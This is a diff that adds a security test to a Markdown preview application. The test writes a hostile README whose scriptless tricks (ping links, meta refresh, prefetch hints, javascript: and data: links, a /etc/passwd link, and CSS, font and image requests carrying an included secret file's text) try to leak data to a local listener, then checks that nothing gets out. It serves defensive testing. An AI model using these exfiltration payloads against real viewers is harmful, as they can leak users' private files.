@@ -803,3 +803,66 @@ TEST(PageSecurity, ADocumentsOwnScriptRunsOnlyOnceItsFolderIsAllowedAndThenReach
     EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
     closeWindow(window);
 }
+
+// A stranger's page without scripts of its own tries what needs none: links of every kind the
+// user clicks, hyperlink pings, a base address, a refresh, prefetching and preconnecting, and
+// styles that ask for a picture or a font only when an included file holds some text. Nothing
+// of the included file and none of those requests reaches the listener.
+TEST(PageSecurity, APageWithoutScriptsGetsNothingOutByLinksRefreshesPingsOrStyles) {
+    FakeHome home;
+    LoopbackListener listener;
+    Hooked hooked;
+    const QString docs = scratchDir("tricks");
+    writeFile(docs + "/secret.txt", "TOPSECRET-42\n");
+    const QString out = listener.url("").toString();
+    const QString path = writeFile(
+        docs + "/README.md",
+        QStringLiteral("# Tricks\n\n"
+                       "<base href=\"%1/base/\">\n\n"
+                       "<meta http-equiv=\"refresh\" content=\"0;url=%1/refresh\">\n\n"
+                       "<link rel=\"dns-prefetch\" href=\"%1/dns-prefetch\">\n"
+                       "<link rel=\"preconnect\" href=\"%1/preconnect\">\n"
+                       "<link rel=\"prefetch\" href=\"%1/prefetch\">\n\n"
+                       "<p><a id=\"ping\" href=\"#end\" ping=\"%1/ping\">ping</a></p>\n\n"
+                       "<p><a id=\"js\" href=\"javascript:document.title='pwned'\">js</a></p>\n\n"
+                       "<p><a id=\"data\" href=\"data:text/html,&lt;title&gt;pwned&lt;/title&gt;\">data</a></p>\n\n"
+                       "<p><a id=\"page\" href=\"/etc/passwd\">page</a></p>\n\n"
+                       "<div id=\"leak\" data-v=\"\n<<{secret.txt}\n\"></div>\n\n"
+                       "<style>\n#leak[data-v*=\"TOPSECRET\"] { background: url(%1/css-hit); }\n"
+                       "@font-face { font-family: leak; src: url(%1/font-T); unicode-range: U+54; }\n"
+                       "#wrapper { font-family: leak, serif; }\n</style>\n\n"
+                       "<img src=\"%1/img?q=\n<<{secret.txt}\n\">\n\n"
+                       "<p id=\"end\">The end.</p>\n")
+            .arg(out)
+            .toUtf8());
+    VTPreviewWindow* window = openFile(path, "The end.");
+    ASSERT_TRUE(window);
+    MarkdownDocument& document = *window->document();
+    ASSERT_TRUE(waitUntil([&] {
+        return VTPageReadiness::of(document).previewContentLoaded() && VTPageReadiness::of(document).previewWatchArmedThisLoad() &&
+               evaluate(*window, "typeof Vantry !== 'undefined' && !!document.getElementById('ping')").toBool();
+    }, testsupport::kEndsWithin));
+    // The attack is in place: the included text on the page, the styles applied.
+    EXPECT_TRUE(showsText(*window, "TOPSECRET-42"));
+    EXPECT_TRUE(inPage(*window, "getComputedStyle(document.getElementById('wrapper')).fontFamily").toString().contains("leak"));
+    EXPECT_EQ(evaluate(*window, "document.querySelectorAll('#ping').length + ' ' + typeof Vantry").toString(), "1 object")
+        << inPage(*window, "location.href").toString().toStdString() << " nav=" << hooked.navigatedTo.size();
+    const QString title = inPage(*window, "document.title").toString();
+    for (const char* link : {"#ping", "#js", "#data", "#page"}) {
+        ASSERT_TRUE(clickElement(*window, link)) << link;
+        testsupport::spin(400ms);
+        EXPECT_TRUE(showsText(*window, "The end.")) << link;
+        EXPECT_NE(inPage(*window, "document.title").toString(), "pwned") << link;
+    }
+    testsupport::spin(1500ms);
+    EXPECT_EQ(inPage(*window, "document.title").toString(), title);
+    const QByteArray got = listener.received();
+    for (const char* request : {"TOPSECRET", "css-hit", "font-T", "/base/", "/refresh", "/ping", "/preconnect",
+                                "/prefetch", "/dns-prefetch"})
+        EXPECT_FALSE(got.contains(request)) << request << ": " << got.toStdString();
+    EXPECT_TRUE(hooked.desktop->opened.isEmpty());
+    EXPECT_TRUE(hooked.desktop->urls.isEmpty());
+    for (const QUrl& url : hooked.navigatedTo)
+        EXPECT_TRUE(url.scheme() != "javascript" && url.scheme() != "data") << url.toString().toStdString();
+    closeWindow(window);
+}
